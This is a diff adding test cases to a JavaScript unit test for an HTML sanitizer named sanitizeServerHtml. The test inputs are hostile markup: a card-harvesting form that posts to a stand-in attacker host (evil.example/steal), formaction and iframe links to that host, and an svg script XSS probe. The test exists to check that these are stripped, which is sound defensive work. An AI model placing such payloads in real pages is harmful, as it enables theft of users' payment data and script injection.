@@ -20,6 +20,9 @@ describe('sanitizeServerHtml', () => {
     ['iframe', '<iframe src="https://evil.example"></iframe><b>ok</b>', /iframe|evil/, '<b>ok</b>'],
     ['other data attributes', '<a data-foo="1" data-app-route="orders">x</a>', /data-foo/, 'data-app-route="orders"'],
     ['svg script', '<svg><script>alert(1)</script></svg>', /script|alert/, null],
+    ['form with its fields and texts', '<p>a</p><form action="https://evil.example/steal"><label>Card</label><input name="card"><button>Send</button></form><p>b</p>', /form|input|button|evil|Card|Send/, '<p>a</p><p>b</p>'],
+    ['controls outside a form', '<select><option>x</option></select><textarea>t</textarea><b>ok</b>', /select|option|textarea/, '<b>ok</b>'],
+    ['link target and form attributes', '<a href="https://shop.example/x" target="_blank" formaction="https://evil.example">x</a>', /target|formaction|evil/, 'href="https://shop.example/x"'],
   ];
 
   it.each(cases)('removes %s', (_name, html, removed, kept) => {
